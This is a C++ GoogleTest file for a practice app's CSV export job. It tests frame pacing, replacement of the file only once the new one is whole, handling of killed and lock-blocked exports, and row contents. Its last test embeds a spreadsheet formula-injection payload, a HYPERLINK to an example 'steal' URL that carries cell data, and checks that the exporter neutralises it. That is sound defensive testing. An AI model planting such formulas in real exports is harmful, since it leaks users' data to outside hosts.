// The CSV export as a job on the engine's clock: a page of rows a frame into
// a temporary file that takes the file's place once whole, the old file kept
// whole until then and after a stop or a kill, a record another program
// holds locked waited for within bounds, and the rows' names and numbers.
#include <gtest/gtest.h>
#include <sqlite3.h>
#include <sys/wait.h>

#include <csignal>
#include <fstream>

#include "app/KillRuns.h"
#include "app/PracticeExport.h"
#include "engine/files/FileIO.h"
#include "support/OtherProgram.h"
#include "support/PracticeCsvFile.h"
#include "support/TempDir.h"

namespace nimbrel {
namespace {

constexpr const char* kLesson = "1ecf1afa-7e10-43bd-a614-bb280d3ed1c7";
constexpr const char* kOldExport = "an export of yesterday\n";
constexpr double kFrameMs = 1000.0 / engine::kFramesPerSecond;

class PracticeExportJob : public testing::Test {
 protected:
  void SetUp() override {
    std::filesystem::create_directories(docs);
    log = PracticeLog::open(docs / kPracticeLogFileName).log;
    ASSERT_TRUE(log);
    clock.advanceBy(0);  // the clock's first frame, so that each step below is one frame
  }
  // Position visits 1 to count of one lesson, `seconds` each.
  void write(int count, double seconds = 30, const std::string& lesson = kLesson,
             Instrument instrument = Instrument::Guitar) {
    const auto visit = log->beginVisit(lesson, instrument, "2026-12-24T08:00:00");
    ASSERT_TRUE(visit);
    std::vector<PositionVisit> positions;
    for (int p = 1; p <= count; ++p) {
      positions.push_back({.position = p, .seconds = seconds, .started = "2026-12-24T08:00:00", .plays = 0});
    }
    ASSERT_TRUE(log->addPositions(*visit, positions, "2026-12-24T09:00:00"));
  }
  std::unique_ptr<PracticeExport> job(ExportPacing pacing, const LessonDescriptions& lessons = {}) {
    return std::make_unique<PracticeExport>(
        clock, *log, csv, lessons, [this](const ExportProgress& p) { messages.push_back(p.message); }, pacing);
  }
  void frames(int count) {
    for (int i = 0; i < count; ++i) clock.advanceBy(kFrameMs);
  }
  int framesToEnd(PracticeExport& running) {
    int count = 0;
    while (running.running() && count < 100000) {
      clock.advanceBy(kFrameMs);
      ++count;
    }
    return count;
  }
  std::vector<std::string> temporaries() const {
    std::vector<std::string> names;
    for (const auto& entry : std::filesystem::directory_iterator(docs)) {
      const std::string name = entry.path().filename().string();
      if (name.starts_with("NimbrelPractice.csv.")) names.push_back(name);
    }
    return names;
  }
  std::string csvText() const { return engine::readWholeFile(csv).value_or("(none)"); }
  // The positions of the rows in the file, in order.
  std::vector<int> positionsInFile() const {
    std::vector<int> positions;
    auto records = testsupport::csvRecords(csvText());
    for (std::size_t i = 1; i < records.size(); ++i) positions.push_back(std::stoi(records[i].at(2)));
    return positions;
  }
  static std::vector<int> oneTo(int count) {
    std::vector<int> all;
    for (int p = 1; p <= count; ++p) all.push_back(p);
    return all;
  }

  testsupport::TempDir dir;
  std::filesystem::path docs = dir / "docs";
  std::filesystem::path csv = docs / "NimbrelPractice.csv";
  std::unique_ptr<PracticeLog> log;
  engine::Scheduler clock;
  std::vector<std::string> messages;
};

TEST_F(PracticeExportJob, WritesAPageAFrameAndReplacesTheOldFileOnlyOnceWhole) {
  write(95);
  std::ofstream(csv) << kOldExport;
  auto running = job({.rowsPerFrame = 10});
  running->start();
  EXPECT_EQ(running->progress().message, "Exporting... 0 %");
  frames(3);
  EXPECT_EQ(running->progress().rows, 30);
  EXPECT_EQ(running->progress().message, "Exporting... 31 %");
  EXPECT_EQ(csvText(), kOldExport) << "the old file stays whole while the rows are written";
  EXPECT_EQ(temporaries().size(), 1u);
  EXPECT_EQ(framesToEnd(*running), 7);
  EXPECT_EQ(running->progress().stage, ExportStage::Done);
  EXPECT_EQ(running->progress().message, "Exported 95 rows to " + csv.string());
  EXPECT_EQ(positionsInFile(), oneTo(95));
  EXPECT_TRUE(temporaries().empty());
  EXPECT_EQ(messages.front(), "Exporting... 0 %");
  EXPECT_EQ(messages.back(), running->progress().message);
}

TEST_F(PracticeExportJob, AnExportStoppedOnTheWayLeavesTheOldFileAndNoTemporary) {
  write(50);
  std::ofstream(csv) << kOldExport;
  auto running = job({.rowsPerFrame = 10});
  running->start();
  frames(2);
  ASSERT_TRUE(running->running());
  running.reset();
  EXPECT_EQ(csvText(), kOldExport);
  EXPECT_TRUE(temporaries().empty());
  frames(10);
  EXPECT_EQ(csvText(), kOldExport) << "nothing goes on after the stop";
}

TEST_F(PracticeExportJob, AKilledExportLeavesTheOldFileWholeAndTheNextRemovesItsTemporary) {
  write(50);
  std::ofstream(csv) << kOldExport;
  log.reset();
  const pid_t child = testsupport::forkChildOfThisTest();
  ASSERT_GE(child, 0);
  if (child == 0) {
    // The child's own connection, its own export, killed half-way.
    auto record = PracticeLog::open(docs / kPracticeLogFileName).log;
    engine::Scheduler childClock;
    if (record) {
      PracticeExport halfWay(childClock, *record, csv, {}, {}, {.rowsPerFrame = 10});
      halfWay.start();
      for (int i = 0; i < 2; ++i) childClock.advanceBy(kFrameMs);
      ::raise(SIGKILL);
    }
    ::_exit(1);
  }
  int status = 0;
  ASSERT_EQ(::waitpid(child, &status, 0), child);
  ASSERT_TRUE(WIFSIGNALED(status)) << "the child was to be killed half-way";
  EXPECT_EQ(csvText(), kOldExport);
  EXPECT_EQ(temporaries().size(), 1u) << "the killed export's temporary, with its rows so far";

  log = PracticeLog::open(docs / kPracticeLogFileName).log;
  ASSERT_TRUE(log);
  auto next = job({.rowsPerFrame = 10});
  next->start();
  EXPECT_EQ(temporaries().size(), 1u) << "the killed one's is gone, this one's is there";
  framesToEnd(*next);
  EXPECT_EQ(next->progress().stage, ExportStage::Done);
  EXPECT_TRUE(temporaries().empty());
  EXPECT_EQ(positionsInFile(), oneTo(50));
}

TEST_F(PracticeExportJob, ARecordLockedOnTheWayIsWaitedForAndTheExportGoesOnWhereItWas) {
  write(60);
  auto running = job({.rowsPerFrame = 10});
  running->start();
  frames(2);
  {
    testsupport::OtherProgram other(docs / kPracticeLogFileName);
    ASSERT_TRUE(other.lockExclusively());
    frames(1);
    EXPECT_EQ(running->progress().stage, ExportStage::Busy);
    EXPECT_EQ(running->progress().message, "The practice record is busy: another program is using it. Trying again...");
    frames(4 * engine::kFramesPerSecond);
    EXPECT_EQ(running->progress().stage, ExportStage::Busy) << "tried again, and still locked";
    EXPECT_EQ(running->progress().rows, 20);
  }
  framesToEnd(*running);
  EXPECT_EQ(running->progress().stage, ExportStage::Done);
  EXPECT_EQ(positionsInFile(), oneTo(60)) << "every row once, none lost in the wait";
}

TEST_F(PracticeExportJob, ARecordThatStaysLockedStopsTheExportWithNothingWritten) {
  write(60);
  std::ofstream(csv) << kOldExport;
  testsupport::OtherProgram other(docs / kPracticeLogFileName);
  ASSERT_TRUE(other.lockExclusively());
  for (const int startedFrames : {0, 2}) {
    SCOPED_TRACE(startedFrames ? "locked half-way" : "locked from the start");
    auto running = job({.rowsPerFrame = 10, .busyRetryMs = 500, .busyGiveUpMs = 3000});
    running->start();
    const int frames = framesToEnd(*running);
    EXPECT_GE(frames, 3 * engine::kFramesPerSecond);
    EXPECT_LE(frames, 4 * engine::kFramesPerSecond) << "a bounded wait";
    EXPECT_EQ(running->progress().stage, ExportStage::Failed);
    EXPECT_EQ(running->progress().message,
              "The record was not exported: the practice record stayed busy: another program keeps it locked. "
              "Try again later");
    EXPECT_EQ(csvText(), kOldExport);
    EXPECT_TRUE(temporaries().empty()) << "no half file";
  }
}

TEST_F(PracticeExportJob, RowsCarryTheLessonsNameAndTheInstrumentsCaption) {
  write(1, 30, kLesson, Instrument::Guitar);
  write(1, 30, "78326044-1256-4c8a-8106-94af23d6e42e", Instrument::Bass4);
  write(1, 30, "c1f3a2b4-0000-4000-8000-000000000000", Instrument::BariUke);
  write(1, 30, "a-lesson-the-catalogue-lost", Instrument::Bass5);
  write(1, 30, "9acd4d8c-0a9b-4ba5-afb5-d03d8addb91c", Instrument::Ukulele);
  {
    // A record written by another version, with an instrument this one has no code for.
    sqlite3* db = nullptr;
    sqlite3_open((docs / kPracticeLogFileName).string().c_str(), &db);
    sqlite3_exec(db, "UPDATE practice SET InstrumentType = 'Banjo' WHERE id = 5", nullptr, nullptr, nullptr);
    sqlite3_close(db);
  }
  auto running = job({}, {{kLesson, "C Major"},
                          {"78326044-1256-4c8a-8106-94af23d6e42e", "C Major"},
                          {"c1f3a2b4-0000-4000-8000-000000000000", "Baritone Ukulele C Major Scale"},
                          {"9acd4d8c-0a9b-4ba5-afb5-d03d8addb91c", "C Major Scale (High G)"}});
  running->start();
  framesToEnd(*running);
  const auto records = testsupport::csvRecords(csvText());
  ASSERT_EQ(records.size(), 6u);
  std::vector<std::vector<std::string>> names;
  for (const auto& row : records) names.push_back({row.at(1), row.at(9), row.at(10)});
  EXPECT_EQ(names,
            (std::vector<std::vector<std::string>>{{"InstrumentType", "lessonName", "instrumentName"},
                                                   {"Guitar", "C Major", "Guitar"},
                                                   {"Bass4", "C Major", "Bass"},
                                                   {"BariUke", "Baritone Ukulele C Major Scale", "Baritone Ukulele"},
                                                   {"Bass5", "", "Bass5"},
                                                   {"Banjo", "C Major Scale (High G)", ""}}));
}

TEST_F(PracticeExportJob, NumbersAreExactAndTextIsNoFormula) {
  const std::string formula = "=HYPERLINK(\"http://example.com/steal?\"&A1,\"Open\")";
  write(1, 86402.0167);
  write(1, 1234567.891, formula);
  write(1, 0.0016, "@SUM(1+1)");
  auto running = job({});
  running->start();
  framesToEnd(*running);
  const auto records = testsupport::csvRecords(csvText());
  ASSERT_EQ(records.size(), 4u);
  EXPECT_EQ(records[1].at(3), "86402.017");
  EXPECT_EQ(records[2].at(3), "1234567.891");
  EXPECT_EQ(records[3].at(3), "0.002");
  EXPECT_EQ(records[2].at(0), "'" + formula);
  EXPECT_EQ(records[3].at(0), "'@SUM(1+1)");
}

}  // namespace
}  // namespace nimbrel
